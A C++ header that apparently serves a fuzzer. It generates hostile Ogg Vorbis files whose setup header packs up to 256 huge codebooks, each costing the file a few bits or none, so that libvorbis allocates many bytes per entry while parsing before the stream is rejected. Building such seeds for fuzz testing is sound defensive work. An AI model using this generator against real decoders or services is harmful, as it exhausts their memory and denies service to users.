#pragma once
// A hostile Ogg Vorbis file: its setup header holds huge codebooks, each entry a few
// bits of the file or none and several bytes of libvorbis's memory while it reads the
// header. Nothing follows the codebooks, so the stream is refused in the end. The
// fuzzer's codebook seeds are made by this.
#include <ogg/ogg.h>

#include <cstddef>
#include <string>

namespace testsound {

// Below 2^23 entries of one dimension: the most a codebook may hold.
constexpr long kMaxCodebookEntries = (1L << 23) - 1;

enum class CodeLengths {
    kSparse,   // every entry unused, one bit each, and a one-bit value per entry
    kOrdered,  // all entries of one length, said in one number: no bits per entry
};

namespace attack {

inline void WriteTag(oggpack_buffer& bits, int type)
{
    oggpack_write(&bits, static_cast<unsigned long>(type), 8);
    for (const char letter : std::string("vorbis"))
        oggpack_write(&bits, static_cast<unsigned char>(letter), 8);
}

inline void WriteZeroBits(oggpack_buffer& bits, long count)
{
    for (; count >= 32; count -= 32)
        oggpack_write(&bits, 0, 32);
    oggpack_write(&bits, 0, static_cast<int>(count));
}

inline int BitsFor(long value)
{
    int bits = 0;
    for (; value > 0; value >>= 1)
        ++bits;
    return bits;
}

// libvorbis keeps a byte of length for each entry, and a long for each sparse value.
inline void WriteCodebook(oggpack_buffer& bits, long entries, CodeLengths lengths)
{
    oggpack_write(&bits, 0x564342, 24);  // sync pattern
    oggpack_write(&bits, 1, 16);         // dimensions
    oggpack_write(&bits, static_cast<unsigned long>(entries), 24);
    if (lengths == CodeLengths::kOrdered) {
        // Codes as long as the entries need; all of them in one count.
        oggpack_write(&bits, 1, 1);
        oggpack_write(&bits, static_cast<unsigned long>(BitsFor(entries) - 1), 5);
        oggpack_write(&bits, static_cast<unsigned long>(entries), BitsFor(entries));
        oggpack_write(&bits, 0, 4);  // no values
        return;
    }
    oggpack_write(&bits, 0, 1);  // unordered
    oggpack_write(&bits, 1, 1);  // sparse
    WriteZeroBits(bits, entries);
    oggpack_write(&bits, 2, 4);  // one value per entry and dimension
    oggpack_write(&bits, 0, 32);  // minimum
    oggpack_write(&bits, 0, 32);  // delta
    oggpack_write(&bits, 0, 4);   // one bit per value
    oggpack_write(&bits, 0, 1);   // not a sequence
    WriteZeroBits(bits, entries);
}

inline void AppendPages(ogg_stream_state& stream, oggpack_buffer& bits, long packetNumber, std::string& file)
{
    ogg_packet packet{};
    packet.packet = oggpack_get_buffer(&bits);
    packet.bytes = oggpack_bytes(&bits);
    packet.b_o_s = packetNumber == 0;
    packet.packetno = packetNumber;
    ogg_stream_packetin(&stream, &packet);
    ogg_page page;
    while (ogg_stream_flush(&stream, &page)) {
        file.append(reinterpret_cast<const char*>(page.header), static_cast<size_t>(page.header_len));
        file.append(reinterpret_cast<const char*>(page.body), static_cast<size_t>(page.body_len));
    }
    oggpack_reset(&bits);
}

}  // namespace attack

// The file's bytes: a mono identification header, an empty comment header and a setup
// header of `books` codebooks of `entries` entries each (1 to 256 books), as the one
// logical stream of that serial number.
inline std::string CodebookAttack(int books, long entries, CodeLengths lengths, int serial = 0x424f4f4b)
{
    std::string file;
    ogg_stream_state stream;
    ogg_stream_init(&stream, serial);
    oggpack_buffer bits;
    oggpack_writeinit(&bits);

    attack::WriteTag(bits, 1);
    oggpack_write(&bits, 0, 32);      // version
    oggpack_write(&bits, 1, 8);       // channels
    oggpack_write(&bits, 44100, 32);  // rate
    attack::WriteZeroBits(bits, 3 * 32);  // no bitrates
    oggpack_write(&bits, 8, 4);       // short blocks of 256
    oggpack_write(&bits, 11, 4);      // long blocks of 2048
    oggpack_write(&bits, 1, 1);       // framing
    attack::AppendPages(stream, bits, 0, file);

    attack::WriteTag(bits, 3);
    oggpack_write(&bits, 0, 32);  // no vendor
    oggpack_write(&bits, 0, 32);  // no comments
    oggpack_write(&bits, 1, 1);   // framing
    attack::AppendPages(stream, bits, 1, file);

    attack::WriteTag(bits, 5);
    oggpack_write(&bits, static_cast<unsigned long>(books - 1), 8);
    for (int book = 0; book < books; ++book)
        attack::WriteCodebook(bits, entries, lengths);
    attack::AppendPages(stream, bits, 2, file);

    oggpack_writeclear(&bits);
    ogg_stream_clear(&stream);
    return file;
}

}  // namespace testsound
